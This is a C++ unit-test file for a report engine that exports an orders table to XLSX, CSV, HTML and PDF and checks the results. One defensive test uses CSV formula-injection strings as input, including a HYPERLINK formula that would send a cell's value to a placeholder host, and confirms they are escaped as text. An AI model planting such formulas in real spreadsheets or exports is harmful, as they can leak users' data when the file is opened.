// SPDX-License-Identifier: Apache-2.0
// A real tabular report over a SQLite table exported to a workbook, CSV and HTML, each read
// back with an outside reader (Python's standard library, headless Chromium); the PDF's
// document information; what a failed export leaves; memory over 100,000 rows.
#include <gtest/gtest.h>
#include <malloc.h>
#include <pwd.h>
#include <unistd.h>

#include <algorithm>
#include <cmath>
#include <fstream>
#include <tuple>

#include "data/date_time.h"
#include "engine/engine_test_support.h"
#include "report/devices/csv_values.h"
#include "report/devices/xlsx_number_format.h"
#include "report/engine/print_progress.h"
#include "report/engine/report_printer.h"
#include "report/group.h"
#include "report/group_band.h"
#include "report/sub_report.h"
#include "support/export_readers.h"

namespace zorv {
namespace {

using namespace zorv::testing;

std::string Cell(char column, int row) { return std::string(1, column) + std::to_string(row); }

// An amount as the page prints it ("#,##0.00").
std::string AmountText(int n) {
  const int a = n * 10;
  return a >= 1000 ? Format("%d,%03d.25", a / 1000, a % 1000) : Format("%d.25", a);
}

class ExportTest : public ::testing::Test {
 protected:
  static constexpr int kRows = 120;
  TTempDir dir_;
  OrdersDb db_{dir_, kRows};
  TComponent owner_{nullptr};
  TppReport* report_ = new TppReport(&owner_);

  // The orders table with a bold title, and under it a bold label and a running total.
  void Build(const std::string& sql = "select * from orders order by id") {
    TppBDEPipeline& pipeline = OrdersPipeline(owner_, db_.Name(), sql);
    TTable table = BuildTable(*report_, &pipeline, OrderColumns(), "订单清单 Orders");
    table.Caption->Font().SetStyle({TFontStyle::fsBold});
    TppLabel* total = AddLabel(*table.Summary, "lblTotal", "合计 Total", 92, 2, 30);
    total->Font().SetStyle({TFontStyle::fsBold});
    auto* sum = new TppVariable(report_);
    sum->SetName("varSum");
    sum->SetDataType(TppDataType::dtDouble);
    sum->SetDisplayFormat("#,##0.00");
    sum->SetBand(table.Summary);
    sum->SetLeft(125);
    sum->SetTop(2);
    sum->SetWidth(60);
    sum->SetCalcSource("Value := Value + plOrders['amount'];");
    report_->SetName("rptOrders");
  }

  void PrintTo(const char* device, const std::string& file) {
    report_->SetDeviceType(device);
    report_->SetOutputFileName(file);
    report_->Print();
  }
};

TEST_F(ExportTest, WorkbookHoldsTitleHeadingsRowsAndTotalsWithNumbersAndDatesAsSuch) {
  Build();
  const std::string xlsx = dir_ / "orders.xlsx";
  PrintTo("XLSX", xlsx);
  const TXlsxSheet sheet = ReadXlsx(xlsx);
  EXPECT_EQ(sheet.Title, "rptOrders");
  // The headings stay in view over the rows and filter them; every column is as wide as its
  // widest text.
  EXPECT_EQ(sheet.Freeze, "A3");
  EXPECT_EQ(sheet.Filter, Format("A2:F%d", kRows + 3));
  EXPECT_EQ(sheet.Widths.size(), 6u);
  EXPECT_GE(sheet.Widths.at("B"), 12);  // "Customer 120"
  EXPECT_GE(sheet.Widths.at("F"), 10);  // a date

  const TXlsxCell* title = sheet.Find("A1");
  ASSERT_NE(title, nullptr);
  EXPECT_EQ(title->Value, "订单清单 Orders");
  EXPECT_EQ(title->Type, "s");
  EXPECT_TRUE(title->Bold);
  // The headings once (the header band repeats on each of the five pages), over their columns.
  const char* headings[] = {"编号", "客户", "城市", "金额", "数量", "日期"};
  for (int c = 0; c < 6; ++c) {
    const TXlsxCell* h = sheet.Find(Cell(static_cast<char>('A' + c), 2));
    ASSERT_NE(h, nullptr) << c;
    EXPECT_EQ(h->Value, headings[c]);
  }
  for (int n = 1; n <= kRows; ++n) {
    SCOPED_TRACE(n);
    const int row = n + 2;
    const TXlsxCell* id = sheet.Find(Cell('A', row));
    const TXlsxCell* customer = sheet.Find(Cell('B', row));
    const TXlsxCell* amount = sheet.Find(Cell('D', row));
    const TXlsxCell* qty = sheet.Find(Cell('E', row));
    const TXlsxCell* date = sheet.Find(Cell('F', row));
    ASSERT_TRUE(id && customer && amount && date);
    EXPECT_EQ(id->Type, "n");
    EXPECT_EQ(id->Value, std::to_string(n));
    EXPECT_EQ(customer->Type, "s");
    EXPECT_EQ(customer->Value, GbkToUtf8(OrdersDb::RowCustomer(n)));
    EXPECT_EQ(amount->Type, "n");
    EXPECT_DOUBLE_EQ(std::stod(amount->Value), n * 10 + 0.25);
    EXPECT_EQ(amount->Format, "#,##0.00");
    ASSERT_NE(qty, nullptr);
    EXPECT_EQ(qty->Value, std::to_string(n % 100));
    EXPECT_EQ(qty->Format, "");
    EXPECT_EQ(date->Type, "n");
    EXPECT_DOUBLE_EQ(std::stod(date->Value), EncodeDate(2024, n % 12 + 1, n % 28 + 1));
    EXPECT_EQ(date->Format, "yyyy/mm/dd");
    EXPECT_FALSE(customer->Bold);
  }
  // The summary: the bold label over the amounts, the total beside it, and nothing after.
  const int summary = kRows + 3;
  const TXlsxCell* label = sheet.Find(Cell('D', summary));
  const TXlsxCell* sum = sheet.Find(Cell('F', summary));  // it overlaps the dates most
  ASSERT_TRUE(label && sum);
  EXPECT_EQ(label->Value, "合计 Total");
  EXPECT_TRUE(label->Bold);
  EXPECT_EQ(sum->Type, "n");
  EXPECT_DOUBLE_EQ(std::stod(sum->Value), 10.0 * kRows * (kRows + 1) / 2 + 0.25 * kRows);
  for (const auto& [ref, cell] : sheet.Cells) {
    EXPECT_LE(std::stoi(ref.substr(1)), summary) << ref;
  }
}

// Groups by city: each group's header (the city, over the city column) and footer (its count,
// under the quantities) are rows of their own around its rows, once each though the header is
// reprinted on the pages a group continues on; the CSV keeps the detail rows alone.
TEST_F(ExportTest, WorkbookHoldsGroupHeadersAndFootersAsRowsOfTheirOwn) {
  Build("select * from orders order by city, id");
  auto* group = new TppGroup(&owner_);
  group->SetName("grpCity");
  group->SetBreakName("city");
  group->SetReport(report_);
  group->SetReprintOnSubsequentPage(true);
  group->HeaderBand().SetHeight(8);
  group->FooterBand().SetHeight(8);
  auto* city = new TppDBText(report_);
  city->SetName("txtGroupCity");
  city->SetDataPipeline(report_->DataPipeline());
  city->SetDataField("city");
  city->SetBand(&group->HeaderBand());
  city->SetLeft(60);
  city->SetWidth(30);
  auto* count = new TppVariable(report_);
  count->SetName("varCount");
  count->SetBand(&group->FooterBand());
  count->SetLeft(125);
  count->SetWidth(20);
  count->SetDataType(TppDataType::dtInteger);
  count->SetCalcType(TppCalcType::ctCount);
  count->SetResetType(TppResetType::rtGroup);
  count->SetResetGroup(group);
  const std::string xlsx = dir_ / "groups.xlsx";
  PrintTo("XLSX", xlsx);
  const TXlsxSheet sheet = ReadXlsx(xlsx);

  std::vector<std::pair<std::string, std::vector<int>>> groups;  // city, its ids in order
  for (int n = 1; n <= kRows; ++n) {
    const std::string name = Format("City %d", n % 13);
    auto found =
        std::find_if(groups.begin(), groups.end(), [&](const auto& g) { return g.first == name; });
    if (found == groups.end()) found = groups.insert(groups.end(), {name, {}});
    found->second.push_back(n);
  }
  std::sort(groups.begin(), groups.end());
  int row = 3;  // under the title and the headings
  for (const auto& [name, ids] : groups) {
    SCOPED_TRACE(name);
    const TXlsxCell* header = sheet.Find(Cell('C', row));
    ASSERT_NE(header, nullptr) << row;
    EXPECT_EQ(header->Value, name);
    EXPECT_EQ(sheet.Find(Cell('A', row)), nullptr);
    ++row;
    for (int id : ids) {
      const TXlsxCell* cell = sheet.Find(Cell('A', row++));
      ASSERT_NE(cell, nullptr);
      EXPECT_EQ(cell->Value, std::to_string(id));
    }
    const TXlsxCell* footer = sheet.Find(Cell('E', row));
    ASSERT_NE(footer, nullptr) << row;
    EXPECT_EQ(footer->Type, "n");
    EXPECT_EQ(footer->Value, std::to_string(ids.size()));
    EXPECT_EQ(sheet.Find(Cell('A', row)), nullptr);
    ++row;
  }
  const TXlsxCell* total = sheet.Find(Cell('D', row));  // the summary after the last group
  ASSERT_NE(total, nullptr);
  EXPECT_EQ(total->Value, "合计 Total");

  const std::string csv = dir_ / "groups.csv";
  PrintTo("CSV", csv);
  EXPECT_EQ(ReadCsv(csv).size(), static_cast<size_t>(kRows + 1));
}

// Orders with their lines printed by a subreport in the order's detail band: after each order's
// row, the lines' headings, a row per line and the lines' total, in the sheet's outline. The
// lines' fields have columns of their own right of the orders' (a column holds one field, so
// the lines' quantities are not summed with the orders'), named in the heading row by the
// subreport's title or by the field; the lines' total stands in the amounts' column. An order
// without lines keeps the headings and a zero total. The CSV keeps the orders alone.
TEST_F(ExportTest, WorkbookHoldsEachOrderFollowedByItsSubreportsRows) {
  constexpr int kOrders = 6;
  Build(Format("select * from orders where id <= %d order by id", kOrders));
  auto* detail = dynamic_cast<TppDetailBand*>(report_->Bands(2));
  ASSERT_NE(detail, nullptr);
  detail->SetHeight(18);
  // Order n has n % 4 lines; line l of it is n * 100 + l + 0.5.
  auto* query = new TQuery(&owner_);
  query->SetDatabaseName(db_.Name());
  query->SQL().Add(
      "with recursive k(l) as (select 1 union all select l + 1 from k where l < 3) "
      "select o.id as order_no, k.l as qty, 'Item ' || o.id || '-' || k.l as product, "
      "o.id * 100 + k.l + 0.5 as amount from orders o join k on k.l <= o.id % 4 "
      "order by o.id, k.l");
  auto* source = new TDataSource(&owner_);
  source->SetDataSet(query);
  auto* lines = new TppBDEPipeline(&owner_);
  lines->SetName("plLines");
  lines->SetDataSource(source);
  lines->SetMasterDataPipeline(report_->DataPipeline());
  lines->MasterFieldLinks().Add("order_no=id");
  auto* sub = new TppSubReport(&owner_);
  sub->SetName("srLines");
  sub->SetBand(detail);
  sub->SetLeft(10);
  sub->SetTop(10);
  sub->SetWidth(150);
  sub->SetHeight(6);
  TppChildReport& child = sub->ChildReport();
  child.SetDataPipeline(lines);
  auto* title = new TppTitleBand(&child);
  title->SetReport(&child);
  title->SetHeight(6);
  AddLabel(*title, "lblProduct", "品名 Product", 0, 0, 40)->Font().SetStyle({TFontStyle::fsBold});
  AddLabel(*title, "lblLineAmount", "金额 Amount", 60, 0, 30);
  auto* lines_detail = new TppDetailBand(&child);
  lines_detail->SetReport(&child);
  lines_detail->SetHeight(6);
  const std::tuple<const char*, float, float, const char*> fields[] = {
      {"product", 0, 40, ""}, {"qty", 42, 15, ""}, {"amount", 60, 30, "#,##0.00"}};
  for (const auto& [field, left, width, format] : fields) {
    auto* text = new TppDBText(&child);
    text->SetName(std::string("txtLine_") + field);
    text->SetDataPipeline(lines);
    text->SetDataField(field);
    text->SetDisplayFormat(format);
    text->SetBand(lines_detail);
    text->SetLeft(left);
    text->SetWidth(width);
  }
  auto* lines_summary = new TppSummaryBand(&child);
  lines_summary->SetReport(&child);
  lines_summary->SetHeight(6);
  AddLabel(*lines_summary, "lblLinesTotal", "小计 Lines", 0, 0, 40)
      ->Font()
      .SetStyle({TFontStyle::fsBold});
  auto* lines_total = new TppVariable(&child);
  lines_total->SetName("varLines");
  lines_total->SetBand(lines_summary);
  lines_total->SetLeft(60);
  lines_total->SetWidth(30);
  lines_total->SetDataType(TppDataType::dtDouble);
  lines_total->SetCalcType(TppCalcType::ctSum);
  lines_total->SetDataField("amount");
  const std::string xlsx = dir_ / "lines.xlsx";
  PrintTo("XLSX", xlsx);
  const TXlsxSheet sheet = ReadXlsx(xlsx);

  auto expect_text = [&](const std::string& ref, const std::string& value, bool bold) {
    const TXlsxCell* cell = sheet.Find(ref);
    ASSERT_NE(cell, nullptr) << ref;
    EXPECT_EQ(cell->Type, "s") << ref;
    EXPECT_EQ(cell->Value, value) << ref;
    EXPECT_EQ(cell->Bold, bold) << ref;
  };
  auto expect_number = [&](const std::string& ref, double value, const std::string& format) {
    const TXlsxCell* cell = sheet.Find(ref);
    ASSERT_NE(cell, nullptr) << ref;
    EXPECT_EQ(cell->Type, "n") << ref;
    EXPECT_DOUBLE_EQ(std::stod(cell->Value), value) << ref;
    EXPECT_EQ(cell->Format, format) << ref;
  };
  auto outline_level = [&](int row) {
    auto found = sheet.OutlineLevels.find(row);
    return found == sheet.OutlineLevels.end() ? 0 : found->second;
  };
  // The heading row: the orders' headings, then the lines' columns.
  const char* headings[] = {"编号", "客户",         "城市", "金额",       "数量",
                            "日期", "品名 Product", "qty",  "金额 Amount"};
  for (int c = 0; c < 9; ++c) expect_text(Cell(static_cast<char>('A' + c), 2), headings[c], true);
  EXPECT_EQ(sheet.Find("J2"), nullptr);
  int row = 3;  // under the title and the headings
  for (int n = 1; n <= kOrders; ++n) {
    SCOPED_TRACE(n);
    expect_number(Cell('A', row), n, "");
    EXPECT_EQ(sheet.Find(Cell('G', row)), nullptr);
    EXPECT_EQ(outline_level(row), 0);
    ++row;
    expect_text(Cell('G', row), "品名 Product", true);
    expect_text(Cell('I', row), "金额 Amount", false);
    EXPECT_EQ(sheet.Find(Cell('A', row)), nullptr);
    EXPECT_EQ(outline_level(row++), 1);
    double total = 0;
    for (int l = 1; l <= n % 4; ++l) {
      expect_text(Cell('G', row), Format("Item %d-%d", n, l), false);
      expect_number(Cell('H', row), l, "");
      expect_number(Cell('I', row), n * 100 + l + 0.5, "#,##0.00");
      for (char c = 'A'; c <= 'F'; ++c) EXPECT_EQ(sheet.Find(Cell(c, row)), nullptr) << c;
      EXPECT_EQ(outline_level(row++), 1);
      total += n * 100 + l + 0.5;
    }
    expect_text(Cell('G', row), "小计 Lines", true);
    expect_number(Cell('I', row), total, "");
    EXPECT_EQ(outline_level(row++), 1);
  }
  expect_text(Cell('D', row), "合计 Total", true);
  EXPECT_EQ(outline_level(row), 0);

  const std::string csv = dir_ / "lines.csv";
  PrintTo("CSV", csv);
  const std::vector<std::vector<std::string>> rows = ReadCsv(csv);
  ASSERT_EQ(rows.size(), static_cast<size_t>(kOrders + 1));
  for (int n = 1; n <= kOrders; ++n) EXPECT_EQ(rows[static_cast<size_t>(n)][0], std::to_string(n));
}

// Values as data: numbers with a '.' and no thousands separator (the page prints "1,010.25"),
// dates ISO (the page prints "2024/02/02").
TEST_F(ExportTest, CsvHoldsHeadingsAndDetailRowsOnlyQuotedForARealReader) {
  // Row 3's customer holds a comma, quotes and a line break.
  Build(Utf8ToGbk(
      "select id, case when id = 3 then 'A, \"quoted\"' || char(10) || '第二行' else customer "
      "end as customer, city, amount, qty, ordered from orders order by id"));
  const std::string csv = dir_ / "orders.csv";
  PrintTo("CSV", csv);
  const std::vector<std::vector<std::string>> rows = ReadCsv(csv);
  ASSERT_EQ(rows.size(), static_cast<size_t>(kRows + 1));
  EXPECT_EQ(rows[0], (std::vector<std::string>{"编号", "客户", "城市", "金额", "数量", "日期"}));
  for (int n = 1; n <= kRows; ++n) {
    SCOPED_TRACE(n);
    const std::string customer =
        n == 3 ? "A, \"quoted\"\n第二行" : GbkToUtf8(OrdersDb::RowCustomer(n));
    EXPECT_EQ(rows[static_cast<size_t>(n)],
              (std::vector<std::string>{std::to_string(n), customer, Format("City %d", n % 13),
                                        Format("%d.25", n * 10), std::to_string(n % 100),
                                        Format("2024-%02d-%02d", n % 12 + 1, n % 28 + 1)}));
  }
  // RFC 4180 records: CR LF after each, the raw bytes UTF-8 with no byte order mark.
  const std::string raw = FileBytes(csv);
  EXPECT_TRUE(raw.starts_with("编号,客户,城市,金额,数量,日期\r\n")) << raw.substr(0, 60);
  EXPECT_NE(raw.find("\r\n1,Customer 1,City 1,10.25,1,2024-02-02\r\n"), std::string::npos);
  EXPECT_NE(raw.find("\r\n101,Customer 101,City 10,1010.25,1,2024-06-18\r\n"), std::string::npos);
}

// A text a spreadsheet program would run as a formula (a customer named "=HYPERLINK(...)")
// begins with an apostrophe, which shows it as text; plain numbers stay as they are. The
// report's CsvRawCells keeps every text as printed, for programs that read the data;
// CsvByteOrderMark begins the file with UTF-8's byte order mark.
TEST_F(ExportTest, CsvTextsThatWouldRunAsFormulasBeginWithAnApostrophe) {
  const struct {
    const char* Printed;
    const char* Written;
  } cases[] = {
      {"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")",
       "'=HYPERLINK(\"http://x.example/?\"&A1,\"click\")"},
      {"+1+2", "'+1+2"},
      {"-2+3", "'-2+3"},
      {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
      {"\tTab", "'\tTab"},
      {"\rReturn", "'\rReturn"},
      {"-12.5", "-12.5"},
      {"+3", "+3"},
      {"1e5", "1e5"},
      {"a=b", "a=b"},
  };
  std::string when;
  for (size_t i = 0; i < std::size(cases); ++i) {
    std::string literal = cases[i].Printed;
    for (size_t at = literal.find('\''); at != std::string::npos; at = literal.find('\'', at + 2)) {
      literal.insert(at, 1, '\'');
    }
    when += Format(" when %zu then '", i + 1) + literal + "'";
  }
  Build("select id, case id" + when +
        " else customer end as customer, city, amount, qty, ordered from orders order by id");
  const std::string csv = dir_ / "formulas.csv";
  PrintTo("CSV", csv);
  std::vector<std::vector<std::string>> rows = ReadCsv(csv);
  ASSERT_EQ(rows.size(), static_cast<size_t>(kRows + 1));
  for (size_t i = 0; i < std::size(cases); ++i) {
    EXPECT_EQ(rows[i + 1][1], cases[i].Written) << cases[i].Printed;
  }
  EXPECT_FALSE(FileBytes(csv).starts_with("\xEF\xBB\xBF"));

  report_->SetCsvRawCells(true);
  report_->SetCsvByteOrderMark(true);
  PrintTo("CSV", csv);
  rows = ReadCsv(csv);
  ASSERT_EQ(rows.size(), static_cast<size_t>(kRows + 1));
  EXPECT_EQ(rows[0][0], "编号");  // the reader takes the mark for what it is
  for (size_t i = 0; i < std::size(cases); ++i) {
    EXPECT_EQ(rows[i + 1][1], cases[i].Printed) << cases[i].Printed;
  }
  EXPECT_TRUE(FileBytes(csv).starts_with("\xEF\xBB\xBF编号,"));
}

TEST_F(ExportTest, HtmlShowsThePagesTextsInChromium) {
  Build();
  const std::string html = dir_ / "orders.html";
  const std::string pdf = dir_ / "orders.pdf";
  PrintTo("HTML", html);
  PrintTo("PDF", pdf);
  const std::string dom = ChromiumDom(html);
  ASSERT_FALSE(dom.empty());
  const int pages = PdfPageCount(pdf);
  size_t page_blocks = 0;
  for (size_t at = dom.find("class=\"page\""); at != std::string::npos;
       at = dom.find("class=\"page\"", at + 1)) {
    ++page_blocks;
  }
  EXPECT_EQ(page_blocks, static_cast<size_t>(pages));
  for (const std::string& text :
       {std::string("订单清单 Orders"), std::string("编号"), std::string("Customer 1"),
        GbkToUtf8(OrdersDb::RowCustomer(kRows - 1)), AmountText(kRows), std::string("合计 Total"),
        Format("Page 1 of %d", pages), Format("Page %d of %d", pages, pages)}) {
    EXPECT_NE(dom.find(text), std::string::npos) << text;
  }
  // Nothing outside the file: no links, scripts or images to fetch.
  const std::string raw = FileBytes(html);
  for (const char* outside : {"<link", "<script", "<img", "url(", "http"}) {
    EXPECT_EQ(raw.find(outside), std::string::npos) << outside;
  }
  // The first page as a person sees it: A4 at 96 dpi is 794 x 1123 pixels.
  const std::string png = (TestOutputDir() / "orders-page1.png").string();
  std::filesystem::remove(png);
  ChromiumScreenshot(html, png, 820, 1160);
  ASSERT_TRUE(std::filesystem::exists(png));
  EXPECT_GT(std::filesystem::file_size(png), 20000u);  // a page of text, not a blank
}

// The document information: the stored name as the title, the report's Author (else the user
// the process runs as) and Subject (else its UserName), the library as the PDF's creator; a
// workbook names the author as its creator.
TEST_F(ExportTest, PdfAndWorkbookCarryTitleAuthorAndSubject) {
  Build();
  report_->Template().DatabaseSettings().SetName(Utf8ToGbk("订单清单"));
  report_->SetUserName("Orders of the year");
  const std::string file = dir_ / "file.pdf";
  PrintTo("PDF", file);
  const std::string previewed = dir_ / "preview.pdf";
  TDriverScope scope(std::make_unique<THeadlessUiDriver>(false));
  TPreviewOutput out;
  out.PdfPath = previewed;
  Application().SetPreviewOutput(out);
  report_->SetDeviceType("Screen");
  report_->Print();
  const passwd* account = getpwuid(geteuid());
  ASSERT_NE(account, nullptr);
  const std::string user = account->pw_name;
  for (const std::string& pdf : {file, previewed}) {
    SCOPED_TRACE(pdf);
    const std::string info = RunTool("pdfinfo " + Quote(pdf));
    EXPECT_NE(info.find("Title:           订单清单\n"), std::string::npos) << info;
    EXPECT_NE(info.find("Author:          " + user + "\n"), std::string::npos) << info;
    EXPECT_NE(info.find("Subject:         Orders of the year\n"), std::string::npos) << info;
    EXPECT_NE(info.find("Creator:         ZorvMgr\n"), std::string::npos) << info;
  }

  report_->SetAuthor(Utf8ToGbk("财务部 Accounts"));
  report_->SetSubject(Utf8ToGbk("年度订单 Orders 2024"));
  report_->SetDeviceType("PDF");
  PrintTo("PDF", file);
  const std::string info = RunTool("pdfinfo " + Quote(file));
  EXPECT_NE(info.find("Author:          财务部 Accounts\n"), std::string::npos) << info;
  EXPECT_NE(info.find("Subject:         年度订单 Orders 2024\n"), std::string::npos) << info;
  const std::string xlsx = dir_ / "orders.xlsx";
  PrintTo("XLSX", xlsx);
  const TXlsxSheet sheet = ReadXlsx(xlsx);
  EXPECT_EQ(sheet.Title, "订单清单");
  EXPECT_EQ(sheet.Creator, "财务部 Accounts");
  EXPECT_EQ(sheet.Subject, "年度订单 Orders 2024");
}

// A print that fails after the job began leaves the earlier file as it was and no temporary
// file beside it, whatever the format.
TEST_F(ExportTest, FailedExportLeavesTheEarlierFileAlone) {
  Build();
  auto* broken = new TppDBText(report_);
  broken->SetName("txtBroken");
  broken->SetDataPipeline(report_->DataPipeline());
  broken->SetDataField("no_such_field");
  broken->SetBand(report_->Bands(2));  // the detail band
  broken->SetWidth(10);
  ASSERT_NE(dynamic_cast<TppDetailBand*>(report_->Bands(2)), nullptr);
  const std::vector<std::string> before = dir_.Files();
  for (const char* device : {"XLSX", "CSV", "HTML", "PDF"}) {
    SCOPED_TRACE(device);
    const std::string file = dir_ / (std::string("kept.") + device);
    std::ofstream(file) << "earlier";
    EXPECT_THROW(PrintTo(device, file), Exception);
    EXPECT_EQ(FileBytes(file), "earlier");
    std::filesystem::remove(file);
    EXPECT_EQ(dir_.Files(), before);
  }
}

// The heap in use while 100,000 rows are exported: sampled every 1,000 records, it may not
// grow with the rows (a leak or a document kept in memory would add several bytes a row).
TEST(ExportMemoryTest, HundredThousandRowsToXlsxAndCsvInFlatMemory) {
  constexpr int kRows = 100000;
  TTempDir dir;
  OrdersDb db(dir, 0, "bigdb");
  {
    // The rows in one statement: a hundred thousand inserts one by one take far longer.
    TDatabase fill(nullptr);
    fill.SetDatabaseName("bigfill");
    fill.SetAliasName("sqlite:" + dir / "bigdb.db");
    fill.SetLoginPrompt(false);
    fill.Open();
    fill.Execute(
        Format("insert into orders with recursive n(i) as (select 1 union all select i + 1 from n "
               "where i < %d) select i, 'Customer ' || i, 'City ' || (i %% 13), i * 10 + 0.25, "
               "i %% 100, date('2024-01-01', '+' || (i %% 365) || ' days') from n",
               kRows));
  }
  for (const char* device : {"XLSX", "CSV"}) {
    SCOPED_TRACE(device);
    TComponent owner(nullptr);
    auto* report = new TppReport(&owner);
    TppBDEPipeline& pipeline = OrdersPipeline(owner, db.Name());
    BuildTable(*report, &pipeline, OrderColumns(), "Orders");
    report->SetDeviceType(device);
    report->SetOutputFileName(dir / (std::string("big.") + device));
    std::vector<size_t> heap;
    TppPrintProgressHandler old = SetPrintProgressHandler([&](const TppPrintProgress& p) {
      if (!p.CountingPages && p.Records > 0 && p.Records % kProgressRecordStep == 0) {
        heap.push_back(mallinfo2().uordblks);
      }
      return true;
    });
    report->Print();
    SetPrintProgressHandler(std::move(old));
    ASSERT_GE(heap.size(), 90u);
    // From the first tenth of the rows to the end.
    const size_t early = heap[heap.size() / 10];
    const size_t peak =
        *std::max_element(heap.begin() + static_cast<long>(heap.size() / 10), heap.end());
    EXPECT_LT(peak, early + (2u << 20)) << "early " << early << ", peak " << peak;
    if (std::string(device) == "CSV") {
      EXPECT_EQ(ReadCsv(dir / "big.CSV").size(), static_cast<size_t>(kRows + 1));
    } else {
      EXPECT_NE(ReadXlsx(dir / "big.XLSX").Find(Cell('F', kRows + 2)), nullptr);
    }
  }
}

// Numbers keep the decimals the page shows and lose the rest of the display format (separators,
// currency, sections); dates are ISO.
TEST(CsvValuesTest, NumbersAndDatesAreWrittenAsData) {
  const struct {
    double Value;
    const char* Format;
    const char* Text;
  } numbers[] = {
      {6344.4, "#,##0.00", "6344.40"},
      {1234567.891, "#,##0.00", "1234567.89"},
      {-3.5, "0.0;(0.0);-", "-3.5"},
      {0, "0.0;(0.0);-", "0.0"},
      {-0.004, "0.00", "0.00"},
      {2.675, "'¥'#,##0.00 \"元\"", "2.68"},  // rounded half away from zero, as printed
      {1234.5, "#,##0", "1235"},
      {1.5, "0.##", "1.5"},
      {0.1 + 0.2, "", "0.3"},
      {42, "", "42"},
      {25, "0%", "25"},
  };
  for (const auto& c : numbers) {
    EXPECT_EQ(CsvNumberText(c.Value, c.Format), c.Text) << c.Value << " " << c.Format;
  }
  EXPECT_EQ(CsvDateText(EncodeDate(2024, 2, 29), TppCellKind::ckDate), "2024-02-29");
  EXPECT_EQ(CsvDateText(EncodeDate(2024, 2, 29), TppCellKind::ckDateTime), "2024-02-29");
  const double evening = EncodeDate(2024, 2, 29) + EncodeTime(18, 5, 9, 0);
  EXPECT_EQ(CsvDateText(evening, TppCellKind::ckDateTime), "2024-02-29 18:05:09");
  EXPECT_EQ(CsvDateText(EncodeTime(18, 5, 9, 0), TppCellKind::ckTime), "18:05:09");
}

TEST(XlsxNumberFormatTest, DisplayFormatsBecomeSpreadsheetFormats) {
  struct TCase {
    const char* Display;
    const char* Number;
  };
  const TCase numbers[] = {
      {"", ""},
      {"#,##0.00", "#,##0.00"},
      {"0.00", "0.00"},
      {"#,0", "#,0"},
      {"0,000.0", "0,000.0"},
      {"0,", "#,0"},
      {"0.0;(0.0);-", "0.0;\"(\"0.0\")\";\"-\""},
      {"0%", "0\"%\""},
      {"'¥'#,##0.00", "\"¥\"#,##0.00"},
      {"0.00 \"元\"", "0.00\" 元\""},
      {"0'\"'", "0\\\""},
  };
  for (const TCase& c : numbers) {
    EXPECT_EQ(XlsxNumberFormat(c.Display), c.Number) << c.Display;
  }
  struct TDateCase {
    const char* Display;
    TppCellKind Kind;
    const char* Date;
  };
  const TDateCase dates[] = {
      {"", TppCellKind::ckDate, "yyyy-mm-dd"},
      {"", TppCellKind::ckTime, "hh:mm:ss"},
      {"", TppCellKind::ckDateTime, "yyyy-mm-dd hh:mm:ss"},
      {"yyyy/mm/dd", TppCellKind::ckDate, "yyyy/mm/dd"},
      {"YYYY-M-D hh:nn", TppCellKind::ckDateTime, "yyyy-m-d hh:mm"},
      {"yyyy'年'm'月'd'日'", TppCellKind::ckDate, "yyyy\"年\"m\"月\"d\"日\""},
      {"dd.mm.yy at h", TppCellKind::ckDateTime, "dd.mm.yy \"at\" h"},
  };
  for (const TDateCase& c : dates) {
    EXPECT_EQ(XlsxDateFormat(c.Display, c.Kind), c.Date) << c.Display;
  }
}

}  // namespace
}  // namespace zorv
